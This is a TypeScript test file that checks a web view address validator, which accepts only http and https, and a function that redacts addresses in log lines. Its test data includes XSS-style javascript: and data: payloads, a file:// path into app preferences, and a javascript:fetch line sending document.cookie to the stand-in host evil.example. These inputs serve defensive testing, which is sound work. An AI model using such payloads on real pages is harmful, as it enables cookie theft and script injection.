import { describe, expect, it } from 'vitest';
import {
  addressForLog,
  maxLoadableAddress,
  parseLoadableAddress,
  type RefusalReason,
  WebViewAddressError,
} from './web_view_address';

describe('addresses the web view loads', () => {
  it.each([
    ['https://docs.example.com/a/contract.html', 'https://docs.example.com/a/contract.html'],
    ['http://localhost:8787/docs/contract.Pdf', 'http://localhost:8787/docs/contract.Pdf'],
    ['HTTPS://Docs.Example.com/x?y=1#z', 'https://docs.example.com/x?y=1#z'],
  ])('%s loads', (address, href) => {
    expect(parseLoadableAddress(address).href).toBe(href);
  });

  const refused: [string, RefusalReason, string][] = [
    [
      'files.example.com/contract.pdf',
      'missing-scheme',
      'Missing scheme in uri: files.example.com/contract.pdf',
    ],
    ['/docs/contract.html', 'missing-scheme', 'Missing scheme in uri: /docs/contract.html'],
    ['', 'missing-scheme', 'Missing scheme in uri: '],
    [
      ' https://docs.example.com/',
      'missing-scheme',
      'Missing scheme in uri:  https://docs.example.com/',
    ],
    ['javascript:alert(document.domain)', 'unsupported-scheme', '"javascript:"'],
    ['JavaScript:alert(1)', 'unsupported-scheme', '"javascript:"'],
    ['data:text/html,<script>alert(1)</script>', 'unsupported-scheme', '"data:"'],
    ['file:///data/data/app/shared_prefs/x.xml', 'unsupported-scheme', '"file:"'],
    ['intent://scan/#Intent;scheme=zxing;end', 'unsupported-scheme', '"intent:"'],
    ['blob:https://docs.example.com/1234', 'unsupported-scheme', '"blob:"'],
    ['localhost:8787/docs/contract.html', 'unsupported-scheme', '"localhost:"'],
    ['https://', 'malformed', 'cannot be parsed'],
    ['http://exa mple.com/', 'malformed', 'cannot be parsed'],
  ];
  it.each(refused)('%j is refused (%s)', (address, reason, message) => {
    let caught: unknown;
    try {
      parseLoadableAddress(address);
    } catch (error) {
      caught = error;
    }
    expect(caught).toBeInstanceOf(WebViewAddressError);
    const error = caught as WebViewAddressError;
    expect(error.reason).toBe(reason);
    expect(error.address).toBe(address);
    expect(error.message).toContain(message);
  });

  it('an address longer than a browser loads is refused before it is parsed', () => {
    const start = 'https://docs.example.com/a.html?q=';
    const longest = start + 'a'.repeat(maxLoadableAddress - start.length);
    expect(parseLoadableAddress(longest).href).toBe(longest);
    let caught: unknown;
    try {
      parseLoadableAddress(`${longest}a`);
    } catch (error) {
      caught = error;
    }
    expect(caught).toBeInstanceOf(WebViewAddressError);
    expect((caught as WebViewAddressError).reason).toBe('malformed');
    expect((caught as WebViewAddressError).message).toBe(
      'the address has 2097153 characters, more than the 2097152 a browser loads',
    );
  });
});

describe('addresses in log lines', () => {
  it.each([
    ['https://docs.example.com/c/1.html', 'https://docs.example.com/c/1.html'],
    [
      'https://oss.example.com/c/1.html?Expires=1700000000&OSSAccessKeyId=KEY&Signature=abc%2B#p2',
      'https://oss.example.com/c/1.html?Expires=…&OSSAccessKeyId=…&Signature=…',
    ],
    ['https://user:secret@docs.example.com/x', 'https://…@docs.example.com/x'],
    ['javascript:fetch("https://evil.example/"+document.cookie)', 'javascript:…'],
    ['files.example.com/contract.html?token=abc', 'files.example.com/contract.html?…'],
    ['//ann:secret@files.example.com/contract.html', '//…@files.example.com/contract.html'],
  ])('%s is logged as %s', (address, logged) => {
    expect(addressForLog(address)).toBe(logged);
  });
});
